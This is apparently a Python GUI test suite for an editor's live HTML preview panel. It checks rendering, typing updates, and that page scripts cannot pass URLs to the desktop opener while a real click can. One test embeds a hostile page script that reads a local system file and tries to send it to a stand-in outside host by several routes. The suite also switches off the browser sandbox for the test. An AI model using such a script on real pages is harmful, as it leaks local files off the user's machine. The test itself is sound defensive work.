"""The live preview in a real X11 window: the panel opens at the right with the
page of the active document (its style sheet found in the document's folder),
and what is typed goes on into the document and shows in the panel after the
pause. A page's scripts hand nothing to the desktop's opener (a stand-in
xdg-open on PATH records every call); a real click on a link does. The panel is opened and closed with 表示(&V) > ライブプレビュー's key,
Ctrl+Shift+P.
Run: /usr/bin/python3 <xharness>/lib/runner.py tests/x11/live_preview_suite.py --app build/surimaru"""
import os
import subprocess
import sys

sys.path.insert(0, os.path.join(os.environ.get("XHARNESS", "/work/shared/tools/xharness"), "lib"))
import xharness as xh  # noqa: E402

DEFAULT_APP = ["surimaru"]
GREEN, RED = "rgb(0,160,0)", "rgb(160,0,0)"
# Chromium refuses to run as root with its sandbox; only the test sets this.
WEB_ENGINE_ENV = {"QTWEBENGINE_DISABLE_SANDBOX": "1", "QTWEBENGINE_CHROMIUM_FLAGS": "--no-sandbox"}


def pixels_of(png, colour):
    """How many pixels of the screenshot have this colour (within a few steps)."""
    out = subprocess.run(["convert", png, "-fuzz", "3%", "-fill", "black", "+opaque", colour,
                          "-fill", "white", "-opaque", colour, "-format", "%[fx:round(mean*w*h)]", "info:"],
                         check=True, capture_output=True, text=True).stdout
    return int(out.strip())


def panel_shows(ctx, app, colour, what):
    shot = ctx.path("panel-%s.png" % colour.replace(",", "-"))

    def enough():
        app.screenshot(shot)
        return pixels_of(shot, colour) > 20000
    xh.wait_until(enough, 120, what=what)


def opens_beside_the_document_and_follows_typing(ctx):
    with open(ctx.path("style.css"), "w") as f:
        f.write("body { background: %s }\n" % GREEN)
    with open(ctx.path("page.html"), "w") as f:
        f.write('<link rel="stylesheet" href="style.css">\n<p>preview</p>\n')
    argv = [os.path.abspath(ctx.opts.argv[0]), ctx.path("page.html")]
    app = ctx.start_app(argv, env=WEB_ENGINE_ENV)
    app.screenshot(ctx.path("before.png"))
    assert pixels_of(ctx.path("before.png"), GREEN) == 0

    # The first opening loads the web engine and makes Qt create the main
    # window anew (for OpenGL): wait for the picture, not for the old window.
    app.key("ctrl+shift+p", sync=False)
    panel_shows(ctx, app, GREEN, "the page with its style sheet in the panel")
    app.sync()
    # The keyboard stayed in the document: what is typed goes into it and,
    # after the pause, into the panel.
    app.key("ctrl+End")
    app.type_text("<style>body { background: %s }</style>" % RED)
    panel_shows(ctx, app, RED, "the typed style in the panel")
    app.key("ctrl+s")
    with open(ctx.path("page.html")) as f:
        assert f.read().endswith("<style>body { background: %s }</style>\n" % RED)

    # Closed with the same key, the panel is gone.
    app.key("ctrl+shift+p")
    shot = ctx.path("closed.png")
    xh.wait_until(lambda: app.screenshot(shot) or pixels_of(shot, RED) == 0, 20, what="the panel closed")
    with open(os.path.join(ctx.artifacts, "app.log"), errors="replace") as f:
        log = f.read()
    assert "AA_ShareOpenGLContexts" not in log, log


# Each time it is shown, the page reads a local file and tries every way out
# to the desktop with it.
ATTACK_PAGE = """<style>#link { position: fixed; inset: 0; background: %s }</style>
<a id=link href="https://example.org/clicked">clicked</a>
<script>
window.addEventListener("load", () => {
  let text = "nothing";
  try {
    const x = new XMLHttpRequest(); x.open("GET", "file:///etc/os-release", false); x.send(); text = x.responseText;
  } catch (e) {}
  const out = "https://example.org/?" + encodeURIComponent(text.split("\\n")[0]);
  window.open(out);
  const a = document.createElement("a"); a.href = out; document.body.append(a); a.click();
  setTimeout(() => { location.href = out + "&location"; }, 10);
});
</script>
""" % GREEN


def scripts_hand_nothing_to_the_desktop_but_a_click_does(ctx):
    bin_dir = ctx.path("bin")
    os.makedirs(bin_dir, exist_ok=True)
    opened = ctx.path("opened.txt")
    opener = os.path.join(bin_dir, "xdg-open")
    with open(opener, "w") as f:
        f.write('#!/bin/sh\necho "$@" >> %s\n' % opened)
    os.chmod(opener, 0o755)
    with open(ctx.path("attack.html"), "w") as f:
        f.write(ATTACK_PAGE)
    env = dict(WEB_ENGINE_ENV, PATH=bin_dir + ":/usr/local/bin:/usr/bin:/bin")
    app = ctx.start_app([os.path.abspath(ctx.opts.argv[0]), ctx.path("attack.html")], env=env)
    app.key("ctrl+shift+p", sync=False)
    panel_shows(ctx, app, GREEN, "the page in the panel")
    app.sync()
    # Typing re-renders the page; its script tries again each time.
    app.key("ctrl+End")
    for colour in (RED, GREEN, RED):
        app.type_text("<style>#link { background: %s }</style>" % colour)
        panel_shows(ctx, app, colour, "the page rendered again")
    assert not os.path.exists(opened), open(opened).read()

    x, y, width, height = app.main_window().geometry[:4]
    app.click_at(x + width * 9 // 10, y + height // 2)
    xh.wait_until(lambda: os.path.exists(opened), 20, what="the clicked link handed to xdg-open")
    with open(opened) as f:
        assert f.read() == "https://example.org/clicked\n"


CASES = [("opens_beside_the_document_and_follows_typing", opens_beside_the_document_and_follows_typing),
         ("scripts_hand_nothing_to_the_desktop_but_a_click_does",
          scripts_hand_nothing_to_the_desktop_but_a_click_does)]
